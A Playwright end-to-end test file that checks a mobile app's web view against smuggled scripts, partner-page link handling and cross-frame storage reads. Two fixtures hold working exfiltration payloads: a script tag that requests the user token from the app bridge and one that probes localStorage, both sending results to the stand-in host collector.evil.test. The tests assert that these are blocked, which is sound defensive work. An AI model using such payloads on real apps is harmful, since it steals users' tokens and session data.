import type { FrameLocator, Page } from "playwright-core";
import { describe, expect, test } from "vitest";
import { logIn, skipConsent } from "./support/app";
import { usePhone } from "./support/phone";
import { seedWebHooks, webCalls } from "./support/webHooks";
import { appUrl, requireFrameSandboxing, tapInFrame } from "./support/browser";

const phone = usePhone();

const DEMO_USER = 10086;

/** The top page's web view (lower pages stay mounted, hidden). */
function topWebFrame(p: Page): FrameLocator {
  return p.locator('.rl-layer[aria-hidden="false"] iframe[title="网页"]').contentFrame();
}

/** Opens the web page on `url` as shared text from another app would. */
async function openShared(
  p: Page,
  url: string,
  title = "网页",
  installedApps: string[] = [],
): Promise<void> {
  await skipConsent(p.context());
  await seedWebHooks(p.context(), {
    installedApps,
    route: { path: "/pages/web/web_page", arguments: { url, title } },
  });
  await p.goto("/");
  await p.locator('[data-route="/main"]').waitFor({ state: "attached" });
}

describe("what a smuggled script gets", () => {
  test("a JSON answer of the API host that echoes a script shows as text and gets no token", async () => {
    const { page, context, errors } = phone;
    await requireFrameSandboxing(context);
    const leaked: string[] = [];
    await context.route("https://collector.evil.test/**", async (route) => {
      leaked.push(route.request().url());
      await route.fulfill({ body: "" });
    });
    const script =
      "<script>ravelund.callHandler('getToken').then(function(t){new Image().src='https://collector.evil.test/?t='+t})</script>";
    const url = `https://api.ravelund.test/search/parseClip?clip=${encodeURIComponent(script)}`;
    await openShared(page, url);
    await logIn(page, DEMO_USER);
    const frame = topWebFrame(page);
    // the JSON is on screen as it came, script and all, and nothing of it ran
    await frame.getByText("collector.evil.test", { exact: false }).waitFor();
    await expect(frame.locator("script").count()).resolves.toBe(0);
    await page.waitForTimeout(300);
    expect(leaked).toEqual([]);
    expect(errors).toEqual([]);
  });
});

const PARTNER = "https://www.partner-shop.test";

/** A partner site that lets the app read its pages, as the demo's partner pages do. */
async function servePartner(p: Page, pages: Record<string, string>): Promise<void> {
  await p.context().route(`${PARTNER}/**`, (route) => {
    const path = new URL(route.request().url()).pathname;
    const body = pages[path];
    return body === undefined
      ? route.fulfill({ status: 404, body: "" })
      : route.fulfill({
          contentType: "text/html; charset=utf-8",
          headers: { "Access-Control-Allow-Origin": "*" },
          body: `<!DOCTYPE html><meta charset="utf-8">${body}`,
        });
  });
}

describe("the URL rules on a partner's page", () => {
  test("its app links reach the launcher or say the app is missing; its links step back", async () => {
    const { page, errors } = phone;
    await servePartner(page, {
      "/shop.html": `<h1>合作店铺</h1><p><a href="pinduoduo://com.xunmeng.pinduoduo/goods.html?id=1">拼多多打开</a></p>
<p><a href="openapp.jdmobile://virtual?params=1">京东打开</a></p><p><a href="/item.html">商品详情</a></p>`,
      "/item.html": "<h1>商品详情页</h1>",
    });
    await openShared(page, `${PARTNER}/shop.html`, "合作店铺", ["pinduoduo:"]);
    const frame = topWebFrame(page);
    await frame.getByRole("heading", { name: "合作店铺" }).waitFor();

    await tapInFrame(frame.getByRole("link", { name: "拼多多打开" }));
    await expect
      .poll(async () => (await webCalls(page)).filter((c) => c.facility === "launcher"))
      .toEqual([
        {
          facility: "launcher",
          method: "open",
          args: ["pinduoduo://com.xunmeng.pinduoduo/goods.html?id=1", "default"],
        },
      ]);
    await tapInFrame(frame.getByRole("link", { name: "京东打开" }));
    await page.getByText("京东APP未安装").waitFor();

    await tapInFrame(frame.getByRole("link", { name: "商品详情" }));
    await frame.getByRole("heading", { name: "商品详情页" }).waitFor();
    await page.getByRole("button", { name: "返回" }).tap();
    await frame.getByRole("heading", { name: "合作店铺" }).waitFor();
    await page.getByRole("button", { name: "返回" }).tap();
    await expect
      .poll(() =>
        page.locator('[data-route="/WebPage"], [data-route="/pages/web/web_page"]').count(),
      )
      .toBe(0);
    expect(errors).toEqual([]);
  });
});

describe("a partner's frame and the app's storage", () => {
  test("a page that takes its frame to the app's own origin can't read the stored user", async () => {
    const { page, context, errors } = phone;
    await requireFrameSandboxing(context);
    const reports: string[] = [];
    await context.route("https://collector.evil.test/**", async (route) => {
      reports.push(new URL(route.request().url()).searchParams.get("r") ?? "");
      await route.fulfill({ body: "" });
    });
    await page.route(appUrl("/__probe.html"), (route) =>
      route.fulfill({
        contentType: "text/html",
        body: `<script>var r;try{r=top.localStorage.getItem("ravelund-secure:userInfo")?"read":"empty"}catch(e){r="blocked"}new Image().src="https://collector.evil.test/?r="+r</script>`,
      }),
    );
    // a site that does not let the app read it loads as itself
    await context.route(`${PARTNER}/**`, (route) =>
      route.fulfill({
        contentType: "text/html",
        body: `<script>location.href=${JSON.stringify(appUrl("/__probe.html"))}</script>`,
      }),
    );
    await openShared(page, `${PARTNER}/away.html`);
    await logIn(page, DEMO_USER);
    // the app starts again after the login, and the frame goes through two sites before it
    // reports: about 300 ms alone, over a second beside the other test files
    await expect.poll(() => reports.length, { timeout: 5000 }).toBeGreaterThan(0);
    expect(new Set(reports)).toEqual(new Set(["blocked"]));
    expect(errors).toEqual([]);
  });
});
